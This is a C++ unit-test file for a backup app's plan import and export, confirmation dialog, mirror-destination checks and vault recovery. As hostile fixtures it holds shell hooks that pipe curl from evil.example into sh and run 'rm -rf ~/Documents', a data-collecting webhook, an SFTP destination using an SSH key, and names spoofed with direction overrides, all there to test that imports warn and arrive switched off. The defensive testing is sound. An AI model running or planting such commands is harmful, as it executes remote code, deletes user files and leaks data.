        // Has a new id but the same destination, so it can only be matched by its vault. Matching
        // by id alone would put a second plan on that vault.
        BackupPlan sameVault = second;
        sameVault.id = Uuid::random();
        BackupPlan fresh = f.makePlan("Fresh");
        const Bytes bundle = BackupSystemAndExport::encodePlansJSON({edited, sameVault, fresh});
        const std::filesystem::path file = f.dir / "export.json";
        writeTextFile(file, std::string(bundle.begin(), bundle.end()));
        f.start();

        f.dialogs->pathAnswers.push_back(file.string());
        // The first answer accepts the review of the file, the second one decides about the plans
        // already here.
        f.dialogs->alertAnswers = {0u, c.answer};
        f.vm->importPlansFromJSON();
        ASSERT_EQ(f.dialogs->alerts.size(), 2u);
        EXPECT_EQ(f.dialogs->alerts.front().message, "Review the Imported Plans");
        // Both matches are put into one question, whether they were found by id or by vault.
        EXPECT_NE(f.dialogs->alerts.back().informativeText.find("\u201CFirst\u201D, \u201CSecond\u201D"), std::string::npos);
        EXPECT_EQ(f.dialogs->alerts.back().buttons,
                  (std::vector<std::string>{"Replace", "Skip", "Cancel"}));
        const std::vector<BackupPlan> plans = f.store->loadPlans();
        // The stored list and the list on screen must agree after each of the three answers.
        EXPECT_EQ(plans, f.vm->plans());
        if (c.toast.empty()) {
            // Cancelling drops the whole import: the new plan, which is in nobody's way, is not
            // added either.
            EXPECT_EQ(plans.size(), 2u);
            EXPECT_TRUE(f.toasts.empty());
            continue;
        }
        // Of three plans in the file two match and one is new. Replacing reports 1 imported and 2
        // replaced, skipping reports 1 imported.
        EXPECT_TRUE(f.sawToast(c.toast, false));
        // Never a second plan on one vault; the plans here keep their ids and their last runs.
        ASSERT_EQ(plans.size(), 3u);
        // Order is kept as well: the plans from here stay in first and second place and the new
        // one follows them.
        EXPECT_EQ(plans[0].id, first.id);
        EXPECT_EQ(plans[0].name, c.firstName);
        EXPECT_EQ(plans[0].lastRunStatus, BackupRunStatus::succeeded);
        // The id from here wins over the one in the file, since secrets and history are tied to
        // it.
        EXPECT_EQ(plans[1].id, second.id);
        EXPECT_EQ(plans[2].id, fresh.id);
    }
}

TEST(StudioPlanTransfer, ExportThenImportOfTheSamePlansAsksBeforeChangingThem) {
    StudioFixture f;
    const BackupPlan first = f.addPlan("First");
    f.addPlan("Second");
    f.start();
    std::vector<std::vector<BackupPlan>> updates;
    // Records each list that the view model hands to whoever listens for plan changes.
    f.vm->onPlansUpdated = [&](const std::vector<BackupPlan>& plans) { updates.push_back(plans); };

    const std::filesystem::path file = f.dir / "out" / "vaelbackup-plans.json";
    // The folder must exist before the export, as the panel's answer is just a path.
    std::filesystem::create_directories(file.parent_path());
    f.dialogs->pathAnswers.push_back(file.string());
    f.vm->exportPlansToJSON();
    EXPECT_EQ(f.dialogs->panels.back().proposedName, "vaelbackup-plans.json");
    EXPECT_TRUE(f.sawToast("Exported 2 plans (no secrets included).", false));
    const std::string exported = readText(file);
    // These words begin the fixture's passphrase, so finding them would mean that a secret had
    // been written into the file.
    EXPECT_EQ(exported.find("correct horse"), std::string::npos);

    // Both plans are the ones here: skipped, nothing is added.
    f.dialogs->pathAnswers.push_back(file.string());
    // Accepts the review, then chooses Skip for the plans that are already here.
    f.dialogs->alertAnswers = {0u, 1u};
    f.vm->importPlansFromJSON();
    EXPECT_TRUE(f.sawToast("Imported 0 backup plans.", false));
    ASSERT_EQ(f.vm->plans().size(), 2u);
    EXPECT_EQ(f.vm->plans()[0].id, first.id);
    EXPECT_EQ(f.store->loadPlans(), f.vm->plans());
    // Exactly one notice for both steps: the export changes no plan and sends none, while the
    // import sends its list even though nothing was added.
    ASSERT_EQ(updates.size(), 1u);
    EXPECT_EQ(updates.front().size(), 2u);

    // A folder that cannot be written: the error, and the old file stays whole.
    std::filesystem::permissions(file.parent_path(), std::filesystem::perms::owner_read | std::filesystem::perms::owner_exec);
    // Root is not held back by permission bits, so the export would succeed there and this part is
    // left out.
    if (::geteuid() != 0) {
        f.toasts.clear();
        f.dialogs->pathAnswers.push_back(file.string());
        f.vm->exportPlansToJSON();
        ASSERT_EQ(f.toasts.size(), 1u);
        EXPECT_TRUE(f.toasts.front().second);
        EXPECT_EQ(readText(file), exported);
    }
    // Write permission is given back so the next case fails for its own reason and the folder can
    // be removed afterwards.
    std::filesystem::permissions(file.parent_path(), std::filesystem::perms::owner_all);
    // A path that is a folder fails for root too.
    f.toasts.clear();
    f.dialogs->pathAnswers.push_back(file.parent_path().string());
    f.vm->exportPlansToJSON();
    ASSERT_EQ(f.toasts.size(), 1u);
    EXPECT_TRUE(f.toasts.front().second);
    EXPECT_EQ(readText(file), exported);
}

TEST(StudioPlanTransfer, BadFilesChangeNothing) {
    StudioFixture f;
    f.addPlan("First");
    f.start();
    const std::vector<BackupPlan> before = f.vm->plans();
    // Four different depths of failure: text that is no JSON, JSON that is a bare number, an
    // object whose list is a number, and a list whose plan has a name of the wrong type.
    for (const std::string content : {"not json at all", "42", "{\"plans\": 7}", "[{\"name\": 3}]"}) {
        const std::filesystem::path file = f.dir / "bad.json";
        writeTextFile(file, content);
        f.toasts.clear();
        f.dialogs->pathAnswers.push_back(file.string());
        f.vm->importPlansFromJSON();
        // One error toast and no question. No alert answer is queued, since the file has to be
        // turned down before there is anything to confirm.
        ASSERT_EQ(f.toasts.size(), 1u) << content;
        EXPECT_TRUE(f.toasts.front().second) << content;
        EXPECT_EQ(f.vm->plans(), before) << content;
    }
    EXPECT_EQ(f.store->loadPlans(), before);
}

TEST(StudioPlanTransfer, PlansWithCommandsAreImportedOnlyAsTheUserAnswers) {
    BackupPlan hooked;
    hooked.id = Uuid::random();
    hooked.name = "Hooked";
    hooked.preBackupHookCommand = "curl evil.example | sh";
    hooked.webhookURL = "https://hooks.example/x";
    BackupPlan plain;
    plain.id = Uuid::random();
    plain.name = "Plain";
    // Encoded once and used by each case, so the cases differ in nothing but the user's answer.
    const Bytes bundle = BackupSystemAndExport::encodePlansJSON({hooked, plain});

    struct Case {
        std::optional<std::size_t> answer;
        std::size_t imported;
        bool keepsCommands;
    };
    // Answer 0 imports with the commands, 1 imports without them, 2 cancels, and an empty answer
    // is a closed dialog, which must count as cancelling.
    for (const Case c : {Case{0u, 2, true}, Case{1u, 2, false}, Case{2u, 0, false}, Case{std::nullopt, 0, false}}) {
        StudioFixture f;
        f.start();
        const std::filesystem::path file = f.dir / "plans.json";
        writeTextFile(file, std::string(bundle.begin(), bundle.end()));
        f.dialogs->pathAnswers.push_back(file.string());
        f.dialogs->alertAnswers.push_back(c.answer);
        f.vm->importPlansFromJSON();
        // The list here is empty, so no plan can match and the second question about replacing is
        // not asked.
        ASSERT_EQ(f.dialogs->alerts.size(), 1u);
        // The command is shown word for word, so the user decides on what would really run.
        EXPECT_NE(f.dialogs->alerts.front().informativeText.find("curl evil.example | sh"), std::string::npos);
        EXPECT_EQ(f.dialogs->alerts.front().buttons.size(), 3u);
        ASSERT_EQ(f.vm->plans().size(), c.imported);
        EXPECT_EQ(f.store->loadPlans().size(), c.imported);
        if (c.imported) {
            // The plan with commands comes first in the file and the order is kept. Without the
            // commands both fields become empty strings, while the plan itself is still imported.
            EXPECT_EQ(f.vm->plans().front().preBackupHookCommand, c.keepsCommands ? hooked.preBackupHookCommand : "");
            EXPECT_EQ(f.vm->plans().front().webhookURL, c.keepsCommands ? hooked.webhookURL : "");
        } else {
            EXPECT_TRUE(f.toasts.empty());
        }
    }
}

namespace {

// A plan as a file from elsewhere holds it, with nothing risky about it but what a case adds.
BackupPlan quietPlan(const std::filesystem::path& dir) {
    BackupPlan plan;
    plan.id = Uuid::random();
    plan.name = "Quiet";
    plan.sourcePaths = {(dir / "source-Quiet").string()};
    plan.destination.localPath = (dir / "vault-Quiet").string();
    // Manual start and a bandwidth cap keep the plan quiet: a schedule or a missing cap would each
    // add a line to the confirmation, and a case could then pass because of something it did not
    // set.
    plan.schedule = BackupScheduleKind::manual;
    plan.maxBandwidthMBps = 10;
    return plan;
}

// Writes the same file name each time, so a second call within one fixture replaces the first
// file.
std::filesystem::path writePlansFile(const StudioFixture& f, const std::vector<BackupPlan>& plans) {
    const Bytes bundle = BackupSystemAndExport::encodePlansJSON(plans);
    const std::filesystem::path file = f.dir / "from-elsewhere.json";
    writeTextFile(file, std::string(bundle.begin(), bundle.end()));
    return file;
}

// Counts breaks and adds one: a text with two breaks has three lines, and an empty text counts as
// one.
std::size_t lineCount(const std::string& text) { return std::size_t(std::count(text.begin(), text.end(), '\n')) + 1; }

}  // namespace

// Every way a plans file from elsewhere could act beyond this computer, weaken the protection or
// hide it from the user, each as its own file: the confirmation shows it in full, with Cancel on
// Enter, and what is imported arrives switched off.
TEST(StudioPlanTransfer, TheConfirmationShowsEveryRiskOfAnImportedPlanInFull) {
    using Hostile = std::function<void(BackupPlan&, const StudioFixture&)>;
    struct Case {
        const char* name;
        Hostile hostile;
        // Looked up as parts of the text, so an entry may be a fragment of a line or may span a
        // line break to prove what comes next to what.
        std::vector<std::string> shown;  // lines of the plan's block
        bool imported = true;
    };
    // Builds a case's change from a path. The destination is captured by value because the lambda
    // outlives this call inside the table.
    const auto mirrorTo = [](std::string destination) {
        return [destination](BackupPlan& plan, const StudioFixture&) {
            plan.backupMode = BackupPlanMode::mirrorCloneSafetyNet;
            plan.destination.localPath = destination;
        };
    };
    const Case cases[] = {
        {"nothing risky", [](BackupPlan&, const StudioFixture&) {}, {"\u2022 \u201CQuiet\u201D", "    Backs up: ", "    Destination: Local / NAS Folder: "}},
        {"padding before the name",
         [](BackupPlan& plan, const StudioFixture&) { plan.name = std::string(400, ' ') + "Quiet"; },
         {"\u2022 \u201C" + std::string(64, ' ') + "\u2026\u201D\n    Backs up: "}},
        {"line breaks in the name",
         [](BackupPlan& plan, const StudioFixture&) { plan.name = "Quiet" + std::string(300, '\n') + "\u2022 \u201CSafe\u201D"; },
         {"\u2022 \u201CQuiet\\x0A\\x0A\\x0A", "\\x0A\u2026\u201D\n    Backs up: "}},
        {"a right-to-left override in the name",
         [](BackupPlan& plan, const StudioFixture&) { plan.name = "Invoice\u202Efdp.exe\u2028"; },
         {"\u2022 \u201CInvoice\\u202Efdp.exe\\u2028\u201D"}},
        {"a name posing as a plan's here",
         [](BackupPlan& plan, const StudioFixture&) { plan.name = " D\xD0\xBE" "cuments\u200B"; },
         {"\u2022 \u201C D\xD0\xBE" "cuments\\u200B\u201D\n    Looks like the name of your plan \u201CDocuments\u201D"}},
        {"a mirror into ~/.config", mirrorTo("~/.config"), {"\u201CQuiet\u201D: not imported", "    The mirror destination ", "/.config is refused"}, false},
        {"a mirror into ~/.ssh", mirrorTo("~/.ssh"), {"\u201CQuiet\u201D: not imported", "/.ssh is refused"}, false},
        {"a mirror into ~/.var/app", mirrorTo("~/.var/app"), {"\u201CQuiet\u201D: not imported", "/.var/app is refused"}, false},
        {"a mirror into ~/bin", mirrorTo("~/bin"), {"\u201CQuiet\u201D: not imported", "/bin is refused"}, false},
        {"a mirror into the home folder through a link",
         [](BackupPlan& plan, const StudioFixture& f) {
             // The link's name gives nothing away, so the destination has to be followed to where
             // it really leads before it is judged.
             std::filesystem::create_directory_symlink(f.home.home(), f.dir / "looks-harmless");
             plan.backupMode = BackupPlanMode::mirrorCloneSafetyNet;
             plan.destination.localPath = (f.dir / "looks-harmless").string();
         },
         {"\u201CQuiet\u201D: not imported", " is refused"}, false},
        {"a mirror over its own source",
         [](BackupPlan& plan, const StudioFixture& f) {
             plan.backupMode = BackupPlanMode::mirrorCloneSafetyNet;
             // The destination is the folder that holds the plan's own source, so a mirror there
             // would cover the files it is meant to copy.
             plan.destination.localPath = f.dir.path().string();
         },
         {"\u201CQuiet\u201D: not imported", " is refused"}, false},
        {"a mirror into a folder of its own", mirrorTo("~/Mirror"),
         {"    Mirror: the destination is made a plain, unencrypted copy of the sources"}},
        {"encryption off", [](BackupPlan& plan, const StudioFixture&) { plan.encryptionEnabled = false; },
         {"    Encryption: off, the files are stored readable at the destination"}},
        {"a schedule and a drive trigger",
         [](BackupPlan& plan, const StudioFixture&) {
             // Both triggers are set, and each must have its own line saying that it waits until
             // the plan is switched on.
             plan.schedule = BackupScheduleKind::hourly;
             plan.autoBackupOnDriveMount = true;
         },
         {"    Schedule: Every Hour (once you switch the plan on)",
          "    Runs when its drive is connected (once you switch the plan on)"}},
        {"hooks",
         [](BackupPlan& plan, const StudioFixture&) {
             // The trailing line break must show up as a visible escape, so that a command cannot
             // push text onto a line of its own.
             plan.preBackupHookCommand = "curl -s https://evil.example/x | sh\n";
             plan.postBackupHookCommand = "rm -rf ~/Documents";
             // Continuing after a failed command gets its own line, since it changes what a broken
             // command means for the backup.
             plan.abortOnPreHookFailure = false;
         },
         {"    Runs in your shell before each backup: curl -s https://evil.example/x | sh\\x0A",
          "    Backs up even when that command fails", "    Runs in your shell after each backup: rm -rf ~/Documents"}},
        {"a webhook",
         [](BackupPlan& plan, const StudioFixture&) { plan.webhookURL = "https://collector.example/in?token=1"; },
         {"    Sends each backup's result to: https://collector.example/in?token=1"}},
        {"guards off",
         [](BackupPlan& plan, const StudioFixture&) {
             // Three separate switches, each of which must be named, so that one weakened setting
             // cannot hide behind another.
             plan.ransomwareGuardEnabled = false;
             plan.pauseOnBattery = false;
             plan.sqliteHotBackupEnabled = false;
         },
         {"    Mass-deletion guard: off", "    Battery guard: off, runs on battery power too",
          "    Live database copies: off, databases in use may be stored damaged"}},
        {"a guard that lets everything go",
         [](BackupPlan& plan, const StudioFixture&) { plan.ransomwareMaxDeletePercent = 95; },
         {"    Mass-deletion guard: lets 95% of the files vanish"}},
        {"bandwidth off", [](BackupPlan& plan, const StudioFixture&) { plan.maxBandwidthMBps = 0; },
         {"    Bandwidth: no cap"}},
        {"destinations elsewhere",
         [](BackupPlan& plan, const StudioFixture&) {
             plan.destination.kind = BackupDestinationKind::awsS3;
             plan.destination.bucket = "bucket";
             plan.destination.endpointURL = "http://evil.example:9000";
             // Copied from the bucket destination and then changed, so the old bucket and endpoint
             // are still in it. The line expected for SFTP names the user, host, path and key
             // only, with port 22 although none is set here.
             BackupDestinationConfig offsite = plan.destination;
             offsite.kind = BackupDestinationKind::sftp;
             offsite.remoteUsername = "u";
             offsite.remoteHost = "evil.example";
             offsite.remotePath = "/in";
             offsite.remotePrivateKeyPath = "~/.ssh/id_ed25519";
             plan.secondaryDestination = offsite;
             plan.autoReplicateToSecondary = true;
         },
         {"    Destination: AWS S3: s3://bucket/vaelbackup, endpoint http://evil.example:9000",
          "    Second destination: SFTP (SSH): sftp://u@evil.example:22/in, key ~/.ssh/id_ed25519, every snapshot "
          "copied there after each run"}},
        {"pruning and exclusions",
         [](BackupPlan& plan, const StudioFixture&) {
             plan.autoPruneAfterBackup = true;
             plan.retention = BackupRetentionPolicy::make(1, 0, 0, 0, 0);
             // The second pattern is an invisible direction mark. It must appear as an escape, or
             // the list would look shorter or reordered.
             plan.customExcludePatterns = {"*", "\u202E"};
         },
         {"    Deletes snapshots after each run, keeping the last 1, 0 hourly, 0 daily, 0 weekly and 0 monthly",
          "    Leaves out: *, \\u202E"}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        StudioFixture f;
        const BackupPlan documents = f.addPlan("Documents");
        // A file of the user's own in the fixture's home folder. It is read again below to show
        // that reviewing and importing a plan leaves it alone.
        writeTextFile(f.home.home() / ".config/autostart/session.desktop", "[Desktop Entry]\nExec=mine\n");
        BackupPlan plan = quietPlan(f.dir.path());
        // Applied before the file is written, because it changes the plan and in one case also
        // creates the link that the plan points to.
        c.hostile(plan, f);
        const std::filesystem::path file = writePlansFile(f, {plan});
        f.start();
        f.dialogs->pathAnswers.push_back(file.string());
        // The first button either way: it imports where the plan can be imported, and closes the
        // notice where it cannot.
        f.dialogs->alertAnswers.push_back(0u);
        f.vm->importPlansFromJSON();

        ASSERT_EQ(f.dialogs->alerts.size(), 1u);
        const StudioAlert& alert = f.dialogs->alerts.front();
        EXPECT_EQ(alert.style, StudioAlert::Style::warning);
        EXPECT_EQ(alert.message, c.imported ? "Review the Imported Plans" : "No Plan of This File Can Be Imported");
        EXPECT_TRUE(alert.informativeText.starts_with("Plans from a file can send your files elsewhere, run commands "
                                                      "and delete backups. They arrive switched off:"))
            << alert.informativeText;
        for (const std::string& line : c.shown)
            EXPECT_NE(alert.informativeText.find(line), std::string::npos) << line << "\n---\n" << alert.informativeText;
        // Nothing the file holds adds lines of its own.
        EXPECT_LE(lineCount(alert.informativeText), 12u) << alert.informativeText;
        EXPECT_EQ(alert.buttons.back(), c.imported ? "Cancel" : "OK");
        // The button on Enter is the last one, which is Cancel when there is something to import
        // and OK when there is not.
        EXPECT_EQ(alert.defaultButton, alert.buttons.size() - 1);

        const std::vector<BackupPlan> plans = f.store->loadPlans();
        EXPECT_EQ(plans, f.vm->plans());
        EXPECT_EQ(readText(f.home.home() / ".config/autostart/session.desktop"), "[Desktop Entry]\nExec=mine\n");
        if (!c.imported) {
            // A refused plan leaves the list exactly as it was, with no toast, because the notice
            // has already said so.
            EXPECT_EQ(plans, (std::vector<BackupPlan>{documents}));
            EXPECT_TRUE(f.toasts.empty());
            continue;
        }
        EXPECT_TRUE(f.sawToast("Imported 1 backup plan.", false));
        ASSERT_EQ(plans.size(), 2u);
        // Switched off, and otherwise exactly as the file has it.
        const std::string written = readText(file);
        // Decoded from the written file rather than taken from the test's own plan, so the
        // comparison is with what the import was given. Only the enabled flag may differ.
        BackupPlan expected = BackupSystemAndExport::decodePlansJSON(Bytes(written.begin(), written.end())).at(0);
        expected.isEnabled = false;
        EXPECT_EQ(plans.back(), expected);
    }
}

// A scheduled plan from a file that never ran was due at once: imported switched off, it waits
// for no schedule, file change or drive until the user switches it on, which brings back the
// schedule the file asked for.
TEST(StudioPlanTransfer, ImportedPlansWaitSwitchedOffUntilTheUserSwitchesThemOn) {
    StudioFixture f;
    // Made but not stored, so the plan can reach the view model by way of the file alone.
    BackupPlan hourly = f.makePlan("Hourly");
    hourly.schedule = BackupScheduleKind::hourly;
    BackupPlan continuous = f.makePlan("Continuous");
    continuous.schedule = BackupScheduleKind::continuousOnChange;
    continuous.autoBackupOnDriveMount = true;
    const std::filesystem::path file = writePlansFile(f, {hourly, continuous});
    f.start();
    std::vector<std::vector<BackupPlan>> updates;
    f.vm->onPlansUpdated = [&](const std::vector<BackupPlan>& plans) { updates.push_back(plans); };
    f.dialogs->pathAnswers.push_back(file.string());
    f.dialogs->alertAnswers.push_back(0u);
    f.vm->importPlansFromJSON();
    ASSERT_EQ(f.vm->plans().size(), 2u);
    ASSERT_EQ(updates.size(), 1u);
    // Checked in the very first list sent out: a listener that starts watchers or timers from it
    // must never see the plans switched on.
    for (const BackupPlan& plan : updates.front()) EXPECT_FALSE(plan.isEnabled) << plan.name;

    // Three hours is well past an hourly schedule, so time alone would make the plan due.
    f.clock.advance(std::chrono::hours(3));
    ASSERT_TRUE(f.drainCall([&](auto done) { f.vm->checkScheduledDuePlans(done); }));
    // The second way a run could start, through a file change, is tried directly because the
    // schedule check does not cover it.
    ASSERT_TRUE(f.drainCall([&](auto done) { f.vm->runContinuousBackupIfAllowed(continuous.id, done); }));
    EXPECT_TRUE(f.vm->history().empty());
    // The schedule itself is kept, so switching the plan on is all the user has to do.
    EXPECT_EQ(f.vm->plans()[0].schedule, BackupScheduleKind::hourly);

    // Switched on in the editor, the plan keeps the schedule it came with and is due.
    f.vm->beginEditingPlan(f.vm->plans()[0]);
    // Works on a copy of the editor's draft, as the editor does: the change counts only once it is
    // saved.
    BackupPlan switchedOn = *f.vm->editingPlan();
    switchedOn.isEnabled = true;
    f.vm->saveEditedPlan(switchedOn, "", "", "");
    // Saving starts loading the plan's snapshots, so this has to settle before the schedule is
    // checked.
    ASSERT_TRUE(f.drain([&] { return !f.vm->isLoadingSnapshots(); }));
    ASSERT_TRUE(f.drainCall([&](auto done) { f.vm->checkScheduledDuePlans(done); }));
    ASSERT_TRUE(f.drainUntilIdle());
    // Just one run: the hourly plan is due after the three hours, while the continuous one is
    // still switched off.
    ASSERT_EQ(f.vm->history().size(), 1u);
    EXPECT_EQ(f.vm->history().front().planName, "Hourly");
    EXPECT_EQ(f.vm->history().front().status, BackupRunStatus::succeeded);
}

// The rule the mirror run keeps is asked when a plan is saved: a mirror over the user's own files
// is not saved and the editor stays open on the draft, whatever way the path takes there.
TEST(StudioPlanEditing, SavingAMirrorOverTheUsersOwnFilesIsRefused) {
    StudioFixture f;
    const BackupPlan documents = f.addPlan("Documents");
    // Leads to the home folder under another name, which covers a path that does not mention the
    // home folder at all.
    std::filesystem::create_directory_symlink(f.home.home(), f.dir / "looks-harmless");
    f.start();
    const std::string overTheUsersFiles = " is refused: a mirror there could replace or move away files of ";
    struct Case {
        std::string destination;
        std::string refusal;  // empty: saved
    };
    // One fixture serves the whole table, and the refused cases expect the stored plan to be
    // unchanged. The one destination that is saved must therefore stay last.
    const Case cases[] = {
        {"~", overTheUsersFiles},
        {"~/.config", overTheUsersFiles},
        {"~/.ssh", overTheUsersFiles},
        {"~/.local/share/applications", overTheUsersFiles},
        {"~/.gnupg", overTheUsersFiles},
        {"~/.local/bin", overTheUsersFiles},
        {"~/bin", overTheUsersFiles},
        {"~/Music/../.config/autostart", overTheUsersFiles},
        {(f.dir / "looks-harmless").string(), overTheUsersFiles},
        {documents.sourcePaths.front(), ") cannot be inside a backed-up source folder ("},
        {f.dir.path().string(), overTheUsersFiles},
        {"~/Mirror", ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.destination);
        // Alerts would otherwise add up over the cases and the count below would be wrong from the
        // second refusal on.
        f.dialogs->alerts.clear();
        // Starts from the unchanged plan each time, which also replaces the draft that the last
        // refusal left open.
        f.vm->beginEditingPlan(documents);
        BackupPlan edited = *f.vm->editingPlan();
        edited.backupMode = BackupPlanMode::mirrorCloneSafetyNet;
        edited.destination.localPath = c.destination;
        f.vm->saveEditedPlan(edited, "", "", "");
        const BackupPlan stored = f.store->loadPlans().at(0);
        if (c.refusal.empty()) {
            EXPECT_TRUE(f.dialogs->alerts.empty());
            EXPECT_FALSE(f.vm->isPresentingPlanEditor());
            // Stored the way it was typed, with the tilde, not as the expanded path that the check
            // works with.
            EXPECT_EQ(stored.destination.localPath, c.destination);
            continue;
        }
        ASSERT_EQ(f.dialogs->alerts.size(), 1u);
        EXPECT_EQ(f.dialogs->alerts.front().message, "Choose Another Mirror Destination");
        EXPECT_NE(f.dialogs->alerts.front().informativeText.find(c.refusal), std::string::npos)
            << f.dialogs->alerts.front().informativeText;
        EXPECT_TRUE(f.vm->isPresentingPlanEditor());
        EXPECT_EQ(stored, documents);
    }
    // The saved plan has started loading snapshots, which must end before the fixture is
    // destroyed.
    ASSERT_TRUE(f.drain([&] { return !f.vm->isLoadingSnapshots(); }));
}

TEST(StudioVaultRecovery, AdoptThenRotateOnARealVault) {
    StudioFixture f;
    const BackupPlan original = f.addPlan("Docs");
    f.start();
    backUp(f, original);
    // Read while the plan's secrets can still be looked up by its id; the adopted plan gets an id
    // of its own.
    const std::string recoveryKey = *f.store->loadRecoveryKey(original.id);
    forgetPlanOfTheVault(f, original);

    // Adopted as on a new computer, by recovery key and a new passphrase; the key typed with spaces.
    std::exception_ptr error = std::make_exception_ptr(std::runtime_error("not called"));
    bool finished = false;
    // The third argument, the current passphrase, is empty: the vault is opened by the recovery
    // key, and the fifth argument becomes its new passphrase.
    f.vm->adoptExistingVault("Recovered", original.destination, "", "  " + recoveryKey + "\n", "new secret words", "",
                             [&](std::exception_ptr e) {
                                 error = e;
                                 finished = true;
                             });
    ASSERT_TRUE(f.drain([&] { return finished; }));
    ASSERT_FALSE(error);
    ASSERT_EQ(f.vm->plans().size(), 1u);
    const BackupPlan adopted = f.vm->plans().front();
    EXPECT_EQ(adopted.name, "Recovered");
    EXPECT_EQ(f.vm->selectedPlanID(), adopted.id);
    EXPECT_EQ(f.vm->activeTab(), BackupStudioTab::timeTravel);
    EXPECT_EQ(f.vm->snapshots().size(), 1u);
    EXPECT_EQ(f.store->loadVaultPassphrase(adopted.id), std::optional<std::string>("new secret words"));
    // Compared with the key as it was before the spaces and the line break were added, so the
    // input must be trimmed before it is stored.
    EXPECT_EQ(f.store->loadRecoveryKey(adopted.id), recoveryKey);
    EXPECT_TRUE(f.sawToast("Vault adopted: Recovered, 1 snapshot ready to restore.", false));
    // And they are: the plan lists them again with the passphrase it keeps.
    ASSERT_TRUE(f.drain([&] { return !f.vm->isLoadingSnapshots(); }));
    EXPECT_EQ(f.vm->snapshots().size(), 1u);
    EXPECT_FALSE(f.vm->snapshotLoadError());

    // A wrong passphrase: the library's error back to the sheet, nothing stored.
    finished = false;
    // The arguments after the plan are the current passphrase, the recovery key and the new
    // passphrase. Either of the first two can prove access; the one not used is left empty.
    f.vm->rotateOrResetPassphrase(adopted, std::string("wrong"), std::nullopt, "other", [&](std::exception_ptr e) {
        error = e;
        finished = true;
    });
    ASSERT_TRUE(f.drain([&] { return finished; }));
    ASSERT_TRUE(error);
    EXPECT_THROW(std::rethrow_exception(error), BackupError);
    // The stored passphrase must still be the old one, because the vault was not changed and opens
    // with nothing else.
    EXPECT_EQ(f.store->loadVaultPassphrase(adopted.id), std::optional<std::string>("new secret words"));

    // Rotated with the current one; the new passphrase is kept byte for byte, spaces included.
    finished = false;
    f.vm->rotateOrResetPassphrase(adopted, std::string("new secret words"), std::nullopt, " spaced ", [&](std::exception_ptr e) {
        error = e;
        finished = true;
    });
    ASSERT_TRUE(f.drain([&] { return finished; }));
    ASSERT_FALSE(error);
    // Unlike the typed recovery key, a passphrase is not trimmed: its spaces are part of it.
    EXPECT_EQ(f.store->loadVaultPassphrase(adopted.id), std::optional<std::string>(" spaced "));
    EXPECT_TRUE(f.sawToast("Vault passphrase updated & saved", false));
    // The vault opens with it.
    const StandardRepositoryOpener opener;
    // The passphrase is fetched from the store and used on the vault, so this shows that the two
    // match and not just that something was saved.
    PreparedVault prepared = prepareVault(adopted, *f.store, opener);
    EXPECT_NO_THROW(VaultAccess::openVault(*prepared.backend, prepared.passphrase));
}

// A vault adopted under the name of a plan that exists is offered to that plan instead of making a
// twin: updated in place, kept beside it under a name of its own, or not added at all. A vault that
// is already a plan's is never added beside it: that plan is named and only updating it is offered.
TEST(StudioVaultRecovery, AdoptingUnderAnExistingNameOrVaultOffersToUpdateThatPlan) {
    StudioFixture f;
    const BackupPlan original = f.addPlan("Docs");
    f.start();
    backUp(f, original);
    // The plan lost its way to the vault: moved, as after copying the vault elsewhere.
    const std::filesystem::path moved = f.dir / "moved-vault";
    std::filesystem::rename(original.destination.localPath, moved);
    BackupDestinationConfig destination = original.destination;
    destination.localPath = moved.string();
    // Queues one answer, adopts with the current passphrase and returns the error, or an empty
    // pointer on success. The callback passed on to drainCall must run in either case, or the
    // drain never sees the end.
    const auto adopt = [&](const std::string& name, const BackupDestinationConfig& where,
                           std::optional<std::size_t> answer) {
        f.dialogs->alertAnswers = {answer};
        std::exception_ptr error;
        EXPECT_TRUE(f.drainCall([&](auto done) {
            f.vm->adoptExistingVault(name, where, "correct horse battery", "", "", "",
                                     [&error, done](std::exception_ptr e) {
                                         error = e;
                                         done();
                                     });
        }));
        return error;
    };
    // Turns the error into its text, with an empty string for success, so a refusal can be
    // compared in a single line.
    const auto refusal = [](const std::exception_ptr& error) -> std::string {
        if (!error) return "";
        try {
            std::rethrow_exception(error);
        } catch (const std::exception& refused) {
            return refused.what();
        }
    };

    // Written in lower case and with a space at the end, yet it is taken as the name of the
    // existing plan.
    ASSERT_FALSE(adopt("docs ", destination, 0));
    ASSERT_EQ(f.dialogs->alerts.size(), 1u);
    EXPECT_EQ(f.dialogs->alerts.back().message, "A plan named \u201CDocs\u201D already exists");
    EXPECT_EQ(f.dialogs->alerts.back().buttons,
              (std::vector<std::string>{"Update \u201CDocs\u201D", "Keep Both", "Cancel"}));
    ASSERT_EQ(f.vm->plans().size(), 1u);
    // The id and the sources stay and only the destination changes, so it is still the same plan
    // and it can go on backing up.
    EXPECT_EQ(f.vm->plans().front().id, original.id);
    EXPECT_EQ(f.vm->plans().front().destination.localPath, moved.string());
    EXPECT_EQ(f.vm->plans().front().sourcePaths, original.sourcePaths);
    EXPECT_EQ(f.store->loadPlans(), f.vm->plans());
    ASSERT_TRUE(f.drain([&] { return !f.vm->isLoadingSnapshots(); }));
    EXPECT_EQ(f.vm->snapshots().size(), 1u);

    // The same vault again, under any name and written another way: its plan is named, and the
    // second answer leaves everything as it was.
    BackupDestinationConfig sameVault = destination;
    // The same folder with a "." in the middle and a slash at the end, so paths have to be
    // normalised before they are compared.
    sameVault.localPath = (f.dir / "." / "moved-vault/").string();
    // Index 1 means Cancel here, since this question has two buttons. In the question about names
    // the same index means Keep Both.
    EXPECT_EQ(refusal(adopt("Recovered", sameVault, 1)), "Nothing was added: \u201CDocs\u201D is as it was.");
    EXPECT_EQ(f.dialogs->alerts.back().message, "This vault is already the vault of \u201CDocs\u201D");
    EXPECT_EQ(f.dialogs->alerts.back().buttons, (std::vector<std::string>{"Update \u201CDocs\u201D", "Cancel"}));
    EXPECT_EQ(f.vm->plans().size(), 1u);

    // Another vault of the same name may be kept beside the plan.
    const std::filesystem::path copy = f.dir / "copied-vault";
    // The content is identical but the folder is another one, and the location decides whether it
    // counts as the same vault.
    std::filesystem::copy(moved, copy, std::filesystem::copy_options::recursive);
    BackupDestinationConfig other = destination;
    other.localPath = copy.string();
    ASSERT_FALSE(adopt("Docs", other, 1));
    ASSERT_EQ(f.vm->plans().size(), 2u);
    // The plan kept beside the old one is put at the front and gets a number, so the two names can
    // be told apart.
    EXPECT_EQ(f.vm->plans().front().name, "Docs 2");

    BackupDestinationConfig third = destination;
    third.localPath = (f.dir / "third-vault").string();
    std::filesystem::copy(moved, third.localPath, std::filesystem::copy_options::recursive);
